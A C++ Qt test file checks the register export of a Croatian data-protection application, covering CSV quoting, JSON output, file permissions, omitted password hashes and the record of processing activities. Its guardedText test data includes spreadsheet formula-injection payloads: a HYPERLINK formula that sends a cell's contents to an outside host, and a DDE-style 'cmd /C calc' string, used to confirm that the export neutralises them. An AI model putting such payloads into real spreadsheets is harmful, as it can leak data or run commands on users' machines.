// Export of the registers: every register's row read back from the CSV and from the JSON equals
// the stored one (Croatian letters, quotes, semicolons and line breaks in texts, dates, codes and
// check boxes); the CSV is what Croatian spreadsheets open; the record of processing activities.
#include "data/activity/activity_log.h"
#include "data/export/csv_file.h"
#include "data/export/register_export.h"
#include "data/values/dates.h"
#include "store_fixture.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTest>

#include <sys/stat.h>

using namespace kalvion;
using namespace kalvion::exporting;
using namespace kalvion::test;

namespace {

// Rows of a CSV file as a spreadsheet reads them (semicolons, doubled quotes, CRLF).
QList<QStringList> parseCsv(const QString& text)
{
    // A row is stored only when its closing CRLF is met, so a last line without one is dropped and
    // shows up in the callers as a missing row. A lone CR or LF outside quotes is kept as part of
    // the field.
    QList<QStringList> rows;
    QStringList row;
    QString field;
    bool quoted = false;
    for (int i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            // The doubled quote has to be tested before the closing one, since both begin with the
            // same character. In "a""b" the second quote finds a third behind it, adds one quote
            // and skips a character, giving a"b; tested the other way round, the field would close
            // after the a.
            if (c == QLatin1Char('"') && i + 1 < text.size() && text[i + 1] == QLatin1Char('"')) {
                field += c;
                ++i;
            } else if (c == QLatin1Char('"')) {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == QLatin1Char('"')) {
            quoted = true;
        } else if (c == QLatin1Char(';')) {
            row.append(field);
            field.clear();
        } else if (c == QLatin1Char('\r') && i + 1 < text.size() && text[i + 1] == QLatin1Char('\n')) {
            row.append(field);
            rows.append(row);
            row.clear();
            field.clear();
            ++i;
        } else {
            field += c;
        }
    }
    return rows;
}

QByteArray readAll(const QString& path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// A value for every field: texts as long as the field takes, with what CSV must quote.
void fillEvery(Record& r)
{
    const TableDef& t = r.table();
    // The text is 34 characters long and mixes letters outside ASCII with the separator, quotes
    // and a line break, so cutting it at different widths ends it at different awkward places.
    const QString sample = QStringLiteral("Čačić; Đurđa \"Šuma\"\nŽitnjak ćevap ");
    for (int i = 0; i < t.fields.size(); ++i) {
        const FieldDef& f = t.fields[i];
        if (f.isText()) {
            // The field's name follows the sample so that equally wide fields differ once they
            // hold more than 34 characters, and a swapped column is noticed. Narrower fields get
            // only the start of the sample: a width of 6 gives "Čačić;", which still needs
            // quoting.
            QString v = (sample + f.name).repeated(60).left(f.width);
            r.setText(i, v.trimmed().isEmpty() ? QStringLiteral("Ž") : v);
        } else if (f.type == FieldType::Date) {
            r.setNumber(i, dates::fromDate(QDate(2019, 9, 2)));
        } else if (f.type == FieldType::Time) {
            // Minute and second have one digit, so a missing leading zero would not parse as
            // HH:mm:ss in numberBack.
            r.setNumber(i, dates::fromTime(QTime(14, 5, 9)));
        } else if (f.prompt.endsWith(QLatin1Char('?'))) {
            // A prompt ending in a question mark is taken for a check box, where numberBack reads
            // Da as 1 and Ne as 2. Fields at even positions get 1 and those at odd positions 2, so
            // both answers occur.
            r.setNumber(i, 1 + i % 2);
        } else {
            // Adding the position gives each of these fields its own number, which exposes
            // mixed-up columns. An eight-bit field cannot hold 40000, hence the 7.
            r.setNumber(i, f.type == FieldType::UInt8 ? 7 : 40000 + i);
        }
    }
    // Runs after the loop so that it works on the filled record; the two settings below come later
    // still, so nothing it does can replace their values.
    makeValid(r);
    if (t.id == TableId::GGRizik)
        r.set(GGR::OPASNOST, 9);
    // The word argon2 in this value is what roundTrip searches the exported bytes for. Without it
    // stored, that check would pass whatever was exported.
    if (t.id == TableId::GGRadnik)
        r.set(GGRAD::SIFRA, QStringLiteral("$argon2id$v=19$tajna"));
}

// The stored value a field's exported text stands for.
qint64 numberBack(const Record& r, int field, const QString& text)
{
    const TableDef& t = r.table();
    const FieldDef& f = t.fields[field];
    if (f.type == FieldType::Date) {
        // Text that is no date comes back as -1, so the caller's comparison fails instead of
        // meeting a plausible day.
        qint32 day = -1;
        return dates::parseDate(text, day) ? day : -1;
    }
    if (f.type == FieldType::Time)
        return dates::fromTime(QTime::fromString(text, QStringLiteral("HH:mm:ss")));
    // Value lists are looked at before Da and Ne, so a list with such a caption of its own yields
    // its own code. The first matching caption wins, and a text that matches none goes on to the
    // checks below.
    if (t.valueLists.contains(field))
        for (const auto& [code, caption] : t.valueLists[field].items)
            if (caption.trimmed() == text)
                return code;
    if (text == QLatin1String("Da"))
        return 1;
    if (text == QLatin1String("Ne"))
        return 2;
    // Text that is not a number becomes 0, so an unexpected caption is noticed as long as the
    // stored value is not 0 itself.
    return text.toLongLong();
}

} // namespace

// Qt Test runs the private slots as tests; one whose name ends in _data supplies the rows for the
// slot it is named after, which then runs once per row. The tests that need a store open their own
// StoreFixture, so no records pass from one to the next.
class TestExport : public QObject
{
    Q_OBJECT

private slots:
    // With this mask new files are readable by group and others unless the export itself restricts
    // them. Under a stricter mask inherited from the shell, the permission checks below would pass
    // without the export doing anything.
    void initTestCase() { ::umask(022); }

    void csvField_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("written");
        QTest::newRow("plain") << "Zagreb"
                               << "Zagreb";
        // The comma stays unquoted because the separator is the semicolon.
        QTest::newRow("Croatian letters") << "Čakovec, Đakovo"
                                          << "Čakovec, Đakovo";
        QTest::newRow("semicolon") << "a;b"
                                   << "\"a;b\"";
        // Each inner quote is doubled and the whole is wrapped once more, which is why the written
        // text ends in three quotes.
        QTest::newRow("quote") << "Tvrtka \"Jadran\""
                               << "\"Tvrtka \"\"Jadran\"\"\"";
        QTest::newRow("line break") << "prvi\nredak"
                                    << "\"prvi\nredak\"";
        QTest::newRow("leading space") << " Aktivni"
                                       << "\" Aktivni\"";
        QTest::newRow("empty") << ""
                               << "";
    }
    void csvField()
    {
        QFETCH(QString, value);
        QFETCH(QString, written);
        QCOMPARE(exporting::csvField(value), written);
    }

    // Typed texts a spreadsheet would evaluate or turn into a number are kept as text; every
    // text comes back as it was.
    void guardedText_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("written");
        QTest::newRow("formula") << "=HYPERLINK(\"http://x.example/?\"&A1;\"klik\")"
                                 << "'=HYPERLINK(\"http://x.example/?\"&A1;\"klik\")";
        QTest::newRow("plus") << "+1+cmd|' /C calc'!A0" << "'+1+cmd|' /C calc'!A0";
        QTest::newRow("at") << "@SUM(1+1)" << "'@SUM(1+1)";
        QTest::newRow("minus") << "-2+3" << "'-2+3";
        QTest::newRow("leading tab") << "\t=1+1" << "'\t=1+1";
        QTest::newRow("leading CR") << "\r=1+1" << "'\r=1+1";
        // A text that starts with an apostrophe gets a second one. Otherwise unguardedText would
        // take the text's own for the guard and return citat' instead.
        QTest::newRow("apostrophe of its own") << "'citat'" << "''citat'";
        // Read as a number, this would lose its leading zeros.
        QTest::newRow("OIB") << "00123456789" << "'00123456789";
        QTest::newRow("postal code") << "10000" << "'10000";
        QTest::newRow("plain") << "Zagreb" << "Zagreb";
        // Only a text made up entirely of digits needs the guard; a spreadsheet keeps this one as
        // text anyway.
        QTest::newRow("digits and letters") << "10000 Zagreb" << "10000 Zagreb";
        QTest::newRow("equals inside") << "a=b" << "a=b";
        QTest::newRow("empty") << "" << "";
    }
    void guardedText()
    {
        QFETCH(QString, text);
        QFETCH(QString, written);
        QCOMPARE(exporting::guardedText(text), written);
        // The way back is checked for unguarded rows too, so unguardedText must leave a text
        // without the apostrophe alone.
        QCOMPARE(exporting::unguardedText(written), text);
    }

    void roundTrip_data()
    {
        QTest::addColumn<int>("table");
        for (const TableDef* t : allTables())
            QTest::newRow(qPrintable(t->label)) << int(t->id);
    }
    void roundTrip()
    {
        QFETCH(int, table);
        const TableId id = TableId(table);
        StoreFixture f;
        f.openAll();
        TableManager& t = f.table(id);
        if (id == TableId::GGLog) {
            // The log is written by the data layer only; its record is read back as stored.
            QVERIFY(activity::write(f.context, activity::Kind::Change, 7, QStringLiteral("Zbirke: Naziv \"Čakovec\"")));
            t.prime();
            // The fetch counts on the entry written above being number 1, which holds only in a
            // fresh store with no earlier log entries.
            t.record().set(GGLOG::BROJLOG, 1u);
            QCOMPARE(t.fetch(GGLOG::KBROJLOG), Outcome::Done);
        } else {
            t.prime();
            fillEvery(t.record());
            QCOMPARE(t.insert(), Outcome::Done);
        }
        // Taken after the insert or fetch, so the expected values are those the data layer holds,
        // including anything it changed while storing.
        const Record stored = t.record();
        const TableDef& def = tableDef(id);

        // CSV has to come first. An export adds a record to the log, so for that register the CSV
        // sees one record and the JSON two; in the other order both counts below would be wrong.
        for (const Format format : {Format::Csv, Format::Json}) {
            const ExportResult r =
                exportRegisters(f.context, format, f.dir.file(QStringLiteral("izvoz")), def.label);
            QVERIFY2(r.ok, qPrintable(r.problem));
            QCOMPARE(r.files.size(), 1);
            const QByteArray bytes = readAll(r.files.first());
            QList<QPair<QString, QString>> values; // header, text
            if (format == Format::Csv) {
                // These three bytes are the UTF-8 byte order mark, by which spreadsheets recognise
                // the encoding. They are cut off before parsing so that they cannot end up in the
                // first header.
                QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
                const QList<QStringList> rows = parseCsv(QString::fromUtf8(bytes.mid(3)));
                // One header row and one record.
                QCOMPARE(rows.size(), 2);
                QCOMPARE(rows[0].size(), rows[1].size());
                for (int i = 0; i < rows[0].size(); ++i)
                    values.append({rows[0][i], rows[1][i]});
            } else {
                QJsonParseError error;
                const QJsonDocument doc = QJsonDocument::fromJson(bytes, &error);
                QCOMPARE(error.error, QJsonParseError::NoError);
                // The log holds the CSV export's own record by now.
                QCOMPARE(doc.array().size(), id == TableId::GGLog ? 2 : 1);
                const QJsonObject o = doc.array().first().toObject();
                // QJsonObject keeps its keys sorted, not in the order of the file, so the values
                // are picked by header to line up with the columns.
                for (const Column& c : columnsOf(def))
                    values.append({c.header, exportText(o.value(c.header))});
                // Catches keys that belong to no column, and two columns sharing a header, which
                // would collapse into one key.
                QCOMPARE(o.size(), values.size());
            }
            const QList<Column> columns = columnsOf(def);
            QCOMPARE(values.size(), columns.size());
            for (int i = 0; i < columns.size(); ++i) {
                const int field = columns[i].field;
                QCOMPARE(values[i].first, columns[i].header);
                if (def.fields[field].isText()) {
                    // A spreadsheet's reader takes the guard off again.
                    QCOMPARE(format == Format::Csv ? unguardedText(values[i].second) : values[i].second,
                             stored.text(field));
                } else if (def.fields[field].type == FieldType::Time) {
                    // Times are written to the second.
                    const QTime t = dates::toTime(qint32(stored.number(field)));
                    QCOMPARE(numberBack(stored, field, values[i].second),
                             qint64(dates::fromTime(QTime(t.hour(), t.minute(), t.second()))));
                } else {
                    QCOMPARE(numberBack(stored, field, values[i].second), stored.number(field));
                }
            }
            // The password's hash is not exported.
            QVERIFY(!bytes.contains("argon2"));
            // Only the two read bits are compared, so the owner's permissions do not matter here.
            QCOMPARE(QFile::permissions(r.files.first()) & (QFileDevice::ReadOther | QFileDevice::ReadGroup),
                     QFileDevice::Permissions());
        }
    }

    void headers()
    {
        const QList<Column> collection = columnsOf(tableDef(TableId::GGZbirka));
        QCOMPARE(collection.first().header, QStringLiteral("Broj zbirke"));
        QCOMPARE(collection[2].header, QStringLiteral("Status zbirke"));
        // A prompt that repeats in a table is told apart by its field.
        QStringList organisation;
        for (const Column& c : columnsOf(tableDef(TableId::GGPoduzece)))
            organisation << c.header;
        QVERIFY(organisation.contains(QStringLiteral("Datum početka")));
        QVERIFY(organisation.contains(QStringLiteral("Datum početka (GGPOD:SDATUMPOC)")));
        // The set drops duplicates, so equal sizes mean that no header repeats. The JSON export
        // depends on this, as headers are its keys.
        QCOMPARE(QSet<QString>(organisation.begin(), organisation.end()).size(), organisation.size());
    }

    // Each collection with the processes its risks and consents tie to it, one row each.
    void recordOfProcessingActivities()
    {
        StoreFixture f;
        f.openAll();
        for (quint32 n : {1u, 2u})
            QCOMPARE(add(f.context, TableId::GGZbirka,
                         [&](Record& r) {
                             r.set(GGZB::BROJZB, n);
                             r.set(GGZB::NAZIV, QStringLiteral("Zbirka %1 – plaće").arg(n));
                         }),
                     Outcome::Done);
        for (quint32 n : {10u, 11u})
            QCOMPARE(add(f.context, TableId::GGProces,
                         [&](Record& r) {
                             r.set(GGPR::BROJPR, n);
                             r.set(GGPR::NAZIV, QStringLiteral("Obračun %1").arg(n));
                         }),
                     Outcome::Done);
        // Ties collection 1 to process 11. Collection 2 is tied to nothing, to show that it still
        // gets a row.
        QCOMPARE(add(f.context, TableId::GGRizik,
                     [](Record& r) {
                         r.set(GGR::BROJRIZ, 1);
                         r.set(GGR::BROJZB, 1);
                         r.set(GGR::BROJPR, 11);
                     }),
                 Outcome::Done);
        for (quint32 n : {1u, 2u})
            QCOMPARE(add(f.context, TableId::GGPrivola,
                         [&](Record& r) {
                             r.set(GGPRI::BROJPRI, n);
                             r.set(GGPRI::BROJZB, 1);
                             // Consent 1 brings in process 10, while consent 2 repeats the tie to
                             // process 11 that the risk already made. Three ties must therefore
                             // give two rows.
                             r.set(GGPRI::BROJPR, n == 1 ? 10 : 11);
                         }),
                     Outcome::Done);
        // Process 11's latest assessment (the higher number) counts: obligatory and finished.
        for (quint32 n : {1u, 2u})
            QCOMPARE(add(f.context, TableId::GGProcjena,
                         [&](Record& r) {
                             r.set(GGPU::BROJPU, n);
                             r.set(GGPU::BROJPR, 11);
                             r.set(GGPU::DATUM, dates::fromDate(QDate(2026, 3, int(n))));
                             // The two assessments differ in every exported value, so the row
                             // shows which one was used: number 2 gives Da, Da and 02.03.2026.,
                             // number 1 would give other answers and the day before.
                             r.set(GGPU::CPOSEBNI, n == 2 ? 1 : 2);
                             r.set(GGPU::STATUSPU, n == 2 ? 20 : 10);
                         }),
                     Outcome::Done);
        const ExportResult r = exportRegisters(f.context, Format::Csv, f.dir.file(QStringLiteral("izvoz")),
                                               QString::fromLatin1(ActivitiesName));
        QVERIFY2(r.ok, qPrintable(r.problem));
        QCOMPARE(r.files, QStringList{f.dir.file(QStringLiteral("izvoz/EvidencijaObrade.csv"))});
        const QList<QStringList> rows = parseCsv(QString::fromUtf8(readAll(r.files.first()).mid(3)));
        const int collection = int(rows[0].indexOf(QStringLiteral("Naziv zbirke")));
        const int process = int(rows[0].indexOf(QStringLiteral("Naziv procesa")));
        // indexOf gives -1 for a missing header, which must be caught before it is used as an
        // index into the rows.
        QVERIFY(collection >= 0 && process >= 0);
        QCOMPARE(rows[0].mid(rows[0].size() - 3),
                 (QStringList{QStringLiteral("Procjena učinka: obvezna"), QStringLiteral("Procjena učinka: dovršena"),
                              QStringLiteral("Procjena učinka: datum")}));
        QStringList pairs;
        for (const QStringList& row : rows.mid(1))
            pairs << row[collection] + QLatin1Char('/') + row[process] + QLatin1Char('/') +
                         row.mid(row.size() - 3).join(QLatin1Char('/'));
        // Process 10 has no assessment, so its three last cells are empty: the slash after the
        // name plus two from the join make three. Collection 2 lacks the process name as well,
        // which leaves four slashes in a row.
        QCOMPARE(pairs, (QStringList{QStringLiteral("Zbirka 1 – plaće/Obračun 10///"),
                                     QStringLiteral("Zbirka 1 – plaće/Obračun 11/Da/Da/02.03.2026."),
                                     QStringLiteral("Zbirka 2 – plaće////")}));
    }

    void everyRegisterAndUnknownName()
    {
        StoreFixture f;
        f.openAll();
        const ExportResult all = exportRegisters(f.context, Format::Json, f.dir.file(QStringLiteral("sve")));
        QVERIFY2(all.ok, qPrintable(all.problem));
        // Without a name each table is exported to its own file, and the record of processing
        // activities adds one more.
        QCOMPARE(all.files.size(), int(allTables().size()) + 1);
        // A register without records still gets a file, holding an empty array.
        QCOMPARE(readAll(all.files.first()), QByteArray("[]\n"));
        // Without the execute bit on the folder, group and others cannot reach the files inside
        // it, whatever the files' own permissions are.
        QCOMPARE(QFile::permissions(f.dir.file(QStringLiteral("sve"))) &
                     (QFileDevice::ExeOther | QFileDevice::ExeGroup),
                 QFileDevice::Permissions());

        const ExportResult unknown =
            exportRegisters(f.context, Format::Csv, f.dir.file(QStringLiteral("x")), QStringLiteral("Kupci"));
        QVERIFY(!unknown.ok);
        // The message for an unknown name must mention the names that would work, of which
        // GGZbirka is one.
        QVERIFY(unknown.problem.contains(QStringLiteral("GGZbirka")));
        // The name has to be checked before the folder is created, so a mistyped one leaves
        // nothing behind on disk.
        QVERIFY(!QFileInfo::exists(f.dir.file(QStringLiteral("x"))));
    }
};

// The class with Q_OBJECT is declared in a source file, so moc's output has to be included below
// it; without that include the program would not link.
KALVION_STORE_TEST_MAIN(TestExport)
#include "test_export.moc"
